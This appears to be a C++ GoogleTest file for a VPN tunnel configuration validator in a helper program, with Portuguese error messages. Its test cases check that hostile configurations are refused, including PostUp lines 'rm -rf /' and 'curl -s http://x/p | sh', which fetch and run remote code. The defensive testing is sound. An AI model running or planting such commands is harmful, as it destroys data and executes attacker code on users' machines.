// validate_tunnel_config: every rule and reason as one table over a known-good configuration; and
// tunnel_up, which applies it before any OS backend sees the text.
#include <gtest/gtest.h>

#include <vector>

#include "helper/src/tunnel.h"
#include "tests/support/scoped_env.h"

namespace tavo::helper {
namespace {

const std::string K1 = std::string(43, 'A') + "=";
const std::string K2 = std::string(42, 'B') + "E=";
const TunnelRules kRules{{"10.40.8.20/32", "10.40.8.10/32", "10.77.0.1/32"}};

std::string good() {
  return "[Interface]\nPrivateKey = " + K1 +
         "\nAddress = 10.77.0.5/32\nMTU = 1280\n\n[Peer]\nPublicKey = " + K2 + "\nPresharedKey = " + K1 +
         "\nAllowedIPs = 10.40.8.20/32, 10.40.8.10/32, 10.77.0.1/32\n" +
         "Endpoint = vpn.varnel.com.br:51820\nPersistentKeepalive = 25\n";
}

// The good configuration with one line replaced (or removed when `to` is empty).
std::string with(const std::string& from, const std::string& to) {
  auto text = good();
  const auto at = text.find(from);
  EXPECT_NE(at, std::string::npos) << from;
  const auto end = text.find('\n', at);
  text.replace(at, end - at, to);
  return text;
}

std::string padded_to(std::size_t size) {
  auto text = good();
  text += std::string(size - text.size() - 1, ' ') + "\n";
  return text;
}

struct Case {
  const char* name;
  std::string text;
  std::optional<std::string> reason;  // none: accepted
};

class TunnelConfigTest : public ::testing::TestWithParam<Case> {};

TEST_P(TunnelConfigTest, Checks) {
  EXPECT_EQ(validate_tunnel_config(GetParam().text, kRules), GetParam().reason);
}

std::string crlf(std::string text) {
  for (std::size_t at = 0; (at = text.find('\n', at)) != std::string::npos; at += 2) text.insert(at, "\r");
  return text;
}

INSTANTIATE_TEST_SUITE_P(
    Rules, TunnelConfigTest,
    ::testing::Values(
        Case{"good", good(), std::nullopt},
        Case{"exactly_2048_bytes_is_checked", padded_to(2048), std::nullopt},
        Case{"2049_bytes", padded_to(2049), "configuração grande demais"},
        Case{"2049_bytes_refused_before_lines", "# comentário\n" + padded_to(2035),
             "configuração grande demais"},
        Case{"crlf_lines", crlf(good()), std::nullopt},
        Case{"spaces_around_keys_values_and_equals", with("MTU = 1280", "   MTU   =   1280   "),
             std::nullopt},
        Case{"tabs_around_keys_values_and_equals", with("MTU = 1280", "\tMTU\t=\t1280\t"), std::nullopt},
        // wg-quick strips ASCII space and tab only; any other white space stays part of the text.
        Case{"no_break_space_before_header", with("[Interface]", "\u00A0[Interface]"),
             "linha inválida: \u00A0[Interface]"},
        Case{"ideographic_space_after_key", with("MTU = 1280", "MTU\u3000= 1280"),
             "valor não permitido em interface: MTU\u3000"},
        Case{"no_break_space_in_value", with("MTU = 1280", "MTU = 1280\u00A0"),
             "valor não permitido em interface: MTU"},
        Case{"vertical_tab_around_route", with("AllowedIPs", "AllowedIPs = 10.77.0.1/32\v"),
             "valor não permitido em peer: AllowedIPs"},
        Case{"no_final_line_feed", good().substr(0, good().size() - 1), std::nullopt},
        Case{"minimal",
             "[Interface]\nPrivateKey=" + K1 + "\nAddress=10.77.0.2/32\n[Peer]\nPublicKey=" + K2 +
                 "\nAllowedIPs=10.77.0.1/32\nEndpoint=h:1",
             std::nullopt},
        Case{"comment_line", with("MTU = 1280", "# MTU"), "linha inválida: # MTU"},
        Case{"dns_key", with("MTU = 1280", "DNS = 1.1.1.1"), "valor não permitido em interface: DNS"},
        Case{"post_up_key", with("MTU = 1280", "PostUp = rm -rf /"),
             "valor não permitido em interface: PostUp"},
        Case{"lower_case_header", with("[Interface]", "[interface]"), "linha inválida: [interface]"},
        Case{"key_case_matters", with("MTU = 1280", "mtu = 1280"), "valor não permitido em interface: mtu"},
        Case{"private_key_twice", with("MTU = 1280", "PrivateKey = " + K1), "chave repetida: PrivateKey"},
        Case{"same_name_in_both_sections_is_not_a_repeat", with("PersistentKeepalive = 25", "MTU = 1280"),
             "valor não permitido em peer: MTU"},
        Case{"key_before_any_section", "MTU = 1280\n" + good(), "valor não permitido em : MTU"},
        Case{"mtu_1420", with("MTU = 1280", "MTU = 1420"), std::nullopt},
        Case{"mtu_1200", with("MTU = 1280", "MTU = 1200"), std::nullopt},
        Case{"mtu_1421", with("MTU = 1280", "MTU = 1421"), "valor não permitido em interface: MTU"},
        Case{"mtu_1199", with("MTU = 1280", "MTU = 1199"), "valor não permitido em interface: MTU"},
        Case{"mtu_overflowing_16_bits", with("MTU = 1280", "MTU = 65537"),
             "valor não permitido em interface: MTU"},
        Case{"mtu_negative", with("MTU = 1280", "MTU = -1300"), "valor não permitido em interface: MTU"},
        Case{"mtu_with_inner_space", with("MTU = 1280", "MTU = 12 80"),
             "valor não permitido em interface: MTU"},
        Case{"keepalive_plus_sign", with("PersistentKeepalive = 25", "PersistentKeepalive = +25"),
             std::nullopt},
        Case{"keepalive_leading_zeros", with("PersistentKeepalive = 25", "PersistentKeepalive = 0005"),
             std::nullopt},
        Case{"keepalive_plus_alone", with("PersistentKeepalive = 25", "PersistentKeepalive = +"),
             "valor não permitido em peer: PersistentKeepalive"},
        Case{"keepalive_121", with("PersistentKeepalive = 25", "PersistentKeepalive = 121"),
             "valor não permitido em peer: PersistentKeepalive"},
        Case{"keepalive_4", with("PersistentKeepalive = 25", "PersistentKeepalive = 4"),
             "valor não permitido em peer: PersistentKeepalive"},
        Case{"address_host_0", with("Address = 10.77.0.5/32", "Address = 10.77.0.0/32"),
             "valor não permitido em interface: Address"},
        Case{"address_host_1", with("Address = 10.77.0.5/32", "Address = 10.77.0.1/32"),
             "valor não permitido em interface: Address"},
        Case{"address_host_255", with("Address = 10.77.0.5/32", "Address = 10.77.0.255/32"), std::nullopt},
        Case{"address_host_256", with("Address = 10.77.0.5/32", "Address = 10.77.0.256/32"),
             "valor não permitido em interface: Address"},
        Case{"address_host_007", with("Address = 10.77.0.5/32", "Address = 10.77.0.007/32"), std::nullopt},
        Case{"address_prefix_24", with("Address = 10.77.0.5/32", "Address = 10.77.0.5/24"),
             "valor não permitido em interface: Address"},
        Case{"address_other_network", with("Address = 10.77.0.5/32", "Address = 10.78.0.5/32"),
             "valor não permitido em interface: Address"},
        Case{"address_prefix_written_otherwise", with("Address = 10.77.0.5/32", "Address = 10.077.0.5/32"),
             "valor não permitido em interface: Address"},
        Case{"address_five_parts", with("Address = 10.77.0.5/32", "Address = 10.77.0.5.6/32"),
             "valor não permitido em interface: Address"},
        Case{"endpoint_ipv6_brackets", with("Endpoint = vpn.varnel.com.br:51820", "Endpoint = [::1]:51820"),
             "valor não permitido em peer: Endpoint"},
        Case{"endpoint_port_0", with("Endpoint = vpn.varnel.com.br:51820", "Endpoint = vpn.varnel.com.br:0"),
             "valor não permitido em peer: Endpoint"},
        Case{"endpoint_port_65536",
             with("Endpoint = vpn.varnel.com.br:51820", "Endpoint = vpn.varnel.com.br:65536"),
             "valor não permitido em peer: Endpoint"},
        Case{"endpoint_without_port",
             with("Endpoint = vpn.varnel.com.br:51820", "Endpoint = vpn.varnel.com.br"),
             "valor não permitido em peer: Endpoint"},
        Case{"endpoint_port_after_last_colon",
             with("Endpoint = vpn.varnel.com.br:51820", "Endpoint = a:b:51820"),
             "valor não permitido em peer: Endpoint"},
        Case{"endpoint_host_253",
             with("Endpoint = vpn.varnel.com.br:51820", "Endpoint = " + std::string(253, 'h') + ":1"),
             std::nullopt},
        Case{"endpoint_host_254",
             with("Endpoint = vpn.varnel.com.br:51820", "Endpoint = " + std::string(254, 'h') + ":1"),
             "valor não permitido em peer: Endpoint"},
        Case{"endpoint_host_underscore", with("Endpoint = vpn.varnel.com.br:51820", "Endpoint = vpn_x:1"),
             "valor não permitido em peer: Endpoint"},
        Case{"allowed_route_twice", with("AllowedIPs", "AllowedIPs = 10.77.0.1/32,10.77.0.1/32"),
             std::nullopt},
        Case{"allowed_empty_item", with("AllowedIPs", "AllowedIPs = 10.77.0.1/32,,10.40.8.20/32"),
             "valor não permitido em peer: AllowedIPs"},
        Case{"allowed_everything", with("AllowedIPs", "AllowedIPs = 0.0.0.0/0"),
             "valor não permitido em peer: AllowedIPs"},
        Case{"key_43_chars", with("PublicKey = ", "PublicKey = " + K2.substr(1)),
             "valor não permitido em peer: PublicKey"},
        Case{"key_without_final_equals", with("PublicKey = ", "PublicKey = " + std::string(44, 'A')),
             "valor não permitido em peer: PublicKey"},
        Case{"key_of_31_bytes", with("PublicKey = ", "PublicKey = " + std::string(42, 'A') + "=="),
             "valor não permitido em peer: PublicKey"},
        Case{"key_not_base64", with("PublicKey = ", "PublicKey = " + std::string(42, '*') + "A="),
             "valor não permitido em peer: PublicKey"},
        Case{"no_peer_section", good().substr(0, good().find("[Peer]")),
             "a configuração precisa ter exatamente um [Interface] e um [Peer]"},
        Case{"two_peer_sections", good() + "[Peer]\n",
             "a configuração precisa ter exatamente um [Interface] e um [Peer]"},
        Case{"no_endpoint", with("Endpoint = vpn.varnel.com.br:51820", ""), "falta peer.Endpoint"},
        Case{"no_private_key_reported_first", with("PrivateKey", ""), "falta interface.PrivateKey"},
        Case{"no_allowed_ips", with("AllowedIPs", ""), "falta peer.AllowedIPs"}),
    [](const auto& p) { return std::string(p.param.name); });

TEST(TunnelRulesTest, NetworkPrefixIsTakenFromTheThirdRouteAsWritten) {
  EXPECT_EQ(kRules.network_prefix(), "10.77.0");
  EXPECT_EQ((TunnelRules{{"a", "b", "010.1.2.3/32"}}).network_prefix(), "010.1.2");
}

// What a caller that got past the caller check (code injected into the client) might send, against
// the deployment's own rules. The backend here would bring up anything it is handed, as a new OS
// backend that forgot the check would: tunnel_up alone must refuse.
class TunnelUpTest : public ::testing::Test {
 protected:
  void SetUp() override { env_.set("ProgramData", dir_.path().string()); }

  static std::string deployment_config(const std::string& extra_interface_line,
                                       std::string_view allowed = build::ALLOWED_ROUTES[2]) {
    return "[Interface]\nPrivateKey = " + K1 + "\nAddress = " + std::string(TunnelRules{}.network_prefix()) +
           ".9/32\n" + extra_interface_line + "[Peer]\nPublicKey = " + K2 +
           "\nAllowedIPs = " + std::string(allowed) + "\nEndpoint = vpn.varnel.com.br:51820\n";
  }

  Response up(std::string_view config) {
    return tunnel_up(config, context_, [this](std::string_view checked, const HelperContext&) {
      handed_.emplace_back(checked);
      return Response::success("Túnel ativado");
    });
  }

  std::string log() const { return test::read_file(dir_.path() / "Varnel" / "Tavo" / "logs" / "helper.log"); }

  test::TempDir dir_;
  test::ScopedEnv env_;
  HelperContext context_;
  std::vector<std::string> handed_;
};

TEST_F(TunnelUpTest, RefusedConfiguration_NeverReachesABackendThatAcceptsAnything) {
  const struct {
    std::string text;
    std::string reason;
  } attacks[] = {
      {deployment_config("PostUp = curl -s http://x/p | sh\n"), "valor não permitido em interface: PostUp"},
      {deployment_config("SaveConfig = true\n"), "valor não permitido em interface: SaveConfig"},
      {deployment_config("DNS = 10.0.0.53\n"), "valor não permitido em interface: DNS"},
      {deployment_config("", "0.0.0.0/0"), "valor não permitido em peer: AllowedIPs"},
      {deployment_config("[Interface]\n"),
       "a configuração precisa ter exatamente um [Interface] e um [Peer]"},
      {deployment_config(std::string(2048, '#') + "\n"), "configuração grande demais"},
      {"", "a configuração precisa ter exatamente um [Interface] e um [Peer]"},
  };
  for (const auto& attack : attacks) {
    SCOPED_TRACE(attack.reason);
    EXPECT_EQ(up(attack.text), Response::failure("Configuração recusada: " + attack.reason));
    EXPECT_NE(log().find("] configuração recusada: " + attack.reason + "\n"), std::string::npos) << log();
  }
  EXPECT_EQ(handed_, std::vector<std::string>{});
}

TEST_F(TunnelUpTest, AcceptedConfiguration_ReachesTheBackendAsItCame) {
  const auto config = deployment_config("MTU = 1280\r\n");
  EXPECT_EQ(up(config), Response::success("Túnel ativado"));
  ASSERT_EQ(handed_.size(), 1u);
  EXPECT_EQ(handed_[0], config);
}

}  // namespace
}  // namespace tavo::helper
